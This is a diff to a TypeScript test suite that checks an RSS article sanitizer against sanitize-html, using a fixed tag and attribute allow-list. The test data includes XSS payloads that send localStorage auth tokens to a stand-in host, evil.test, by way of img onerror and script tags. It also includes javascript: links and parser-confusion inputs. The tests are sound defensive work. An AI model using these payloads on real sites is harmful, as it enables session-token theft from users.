@@ -1,4 +1,20 @@
+import { readdirSync, readFileSync } from 'node:fs';
+import { join } from 'node:path';
+
+import sanitizeHtml from 'sanitize-html';
+
+import { type FeedEntry, parseFeedRSS, readFeedBytes } from './feed';
 import { sanitizeArticle } from './sanitizeArticle';
+
+const HOSTILE = `
+<p>Un articolo innocuo.</p>
+<img src="x" onerror="fetch('https://evil.test/img?t=' + localStorage.getItem('auth'))">
+<script>new Image().src = 'https://evil.test/script?t=' + localStorage.getItem('auth');</script>
+<svg onload="steal()"></svg>
+<a href="javascript:top.location = 'https://evil.test/link'">Leggi tutto</a>
+<iframe src="https://evil.test/frame"><p>fallback</p></iframe>
+<form action="https://evil.test/form" method="post"><input name="q" value="x"><button>Invia</button></form>
+<p>Fine.</p>`;
 
 // What a hostile or careless feed sends, and what must be left of it.
 test.each([
@@ -52,4 +68,83 @@ test('formatting, pictures and links are kept', () => {
     '<img src="data:image/png;base64,iVBORw0KGgo=" alt="" />' +
     '<p>Scrivici a <a href="mailto:info@salone.test">info</a>, <a href="/rel">qui</a> &amp; ora</p>';
   expect(sanitizeArticle(article)).toBe(article);
+});
+
+// The sanitizer the app used before, with the same allow-list: on feeds as they come and on what a
+// hostile feed tries, what is left must be the same to the character.
+describe('as sanitize-html left it with the same allow-list', () => {
+  const before: sanitizeHtml.IOptions = {
+    allowedTags: [
+      ...['p', 'br', 'hr', 'div', 'span', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6'],
+      ...['b', 'strong', 'i', 'em', 'u', 's', 'strike', 'del', 'ins', 'small', 'sub', 'sup'],
+      ...['mark', 'blockquote', 'q', 'cite', 'code', 'pre', 'abbr', 'figure', 'figcaption'],
+      ...['ul', 'ol', 'li', 'dl', 'dt', 'dd'],
+      ...['table', 'caption', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'colgroup', 'col'],
+      ...['a', 'img'],
+    ],
+    allowedAttributes: {
+      a: ['href', 'title'],
+      img: ['src', 'alt', 'title', 'width', 'height'],
+      td: ['colspan', 'rowspan'],
+      th: ['colspan', 'rowspan'],
+      ol: ['start'],
+      abbr: ['title'],
+    },
+    allowedSchemes: ['http', 'https', 'mailto', 'tel'],
+    allowedSchemesByTag: { img: ['http', 'https', 'data'] },
+    allowedSchemesAppliedToAttributes: ['href', 'src'],
+    allowProtocolRelative: true,
+    disallowedTagsMode: 'discard',
+    nonTextTags: [
+      ...['script', 'style', 'noscript', 'textarea', 'option', 'select', 'button', 'template'],
+      ...['iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'svg', 'math', 'title'],
+      'head',
+    ],
+    parseStyleAttributes: false,
+  };
+
+  test.each(readdirSync(join(__dirname, 'fixtures')))('the articles of %s', (name) => {
+    const bytes = new Uint8Array(readFileSync(join(__dirname, 'fixtures', name)));
+    let entries: FeedEntry[];
+    try {
+      entries = parseFeedRSS(readFeedBytes(bytes));
+    } catch {
+      return; // a feed cut short has no articles to show
+    }
+    for (const { content = '' } of entries) {
+      expect(sanitizeArticle(content)).toBe(sanitizeHtml(content, before));
+    }
+  });
+
+  test.each([
+    ['the text a script would write', '<p>a &lt;b&gt; &amp; &quot;c&quot; &egrave; &#x1F600;</p>'],
+    ['tags in capitals', '<P CLASS="x">T<BR>u<IMG SRC="https://e.test/a.png" ALT=""></P>'],
+    ['unclosed and stray tags', '<div><p>a<p>b</div></span><li>c<li>d</ul>'],
+    ['misnested formatting', '<b><i>x</b>y</i>z'],
+    ['empty and bare attributes', '<img src="" alt title="" width><a href>x</a><ol start="">'],
+    ['attributes with quotes and brackets', '<a href="/x?a=1&b=2" title=\'"><script>\'>x</a>'],
+    ['a name that would end the tag', '<img src="a.png" a"b="c" /x="y">'],
+    ['the same attribute twice', '<a href="javascript:x()" href="/y">x</a>'],
+    ['schemes hidden by spaces and comments', '<a href=" j a v a script:x()">a</a>'],
+    ['a comment inside a scheme', '<a href="java<!-- -->script:x()">a</a><a href="<!--">b</a>'],
+    ['protocol-relative and odd addresses', '<a href="//e.test/">a</a><a href="\\\\e.test">b</a>'],
+    ['schemes by tag', '<img src="data:image/png;base64,AA"><a href="data:text/plain,x">a</a>'],
+    ['a picture from ftp', '<img src="ftp://e.test/a.png"><a href="tel:+39061234">t</a>'],
+    [
+      'scripts in text kinds',
+      '<textarea><script>x()</script></textarea><option>&lt;b&gt;</option>',
+    ],
+    ['nested dropped elements', '<svg><svg></svg><p>in</p></svg>out<math><mi>x</mi></math>!'],
+    ['void tags inside dropped ones', '<object><img src="x.png"><param name="a"></object>after'],
+    ['noscript closed early by its parent', '<div><noscript></div><img src=x onerror=y()>'],
+    ['noscript in text to its end tag', '<noscript><p title="</noscript><img src=x>">t</p>z'],
+    ['noscript never closed', '<p>a<noscript><b>b</b>'],
+    ['CDATA hiding a noscript', '<![CDATA[<noscript>]]><img src=x onerror=y()></noscript>'],
+    ['comments and declarations', '<!DOCTYPE html><!-- <script>x()</script> --><?php x ?>t'],
+    ['a head and a title', '<html><head><title>T</title></head><body><p>b</p></body></html>'],
+    ['a table', '<table><tr><th colspan="2" scope="x">h</th></tr><tr><td rowspan=3>d</td></table>'],
+    ['a hostile article', HOSTILE],
+  ])('%s', (_case, html) => {
+    expect(sanitizeArticle(html)).toBe(sanitizeHtml(html, before));
+  });
 });
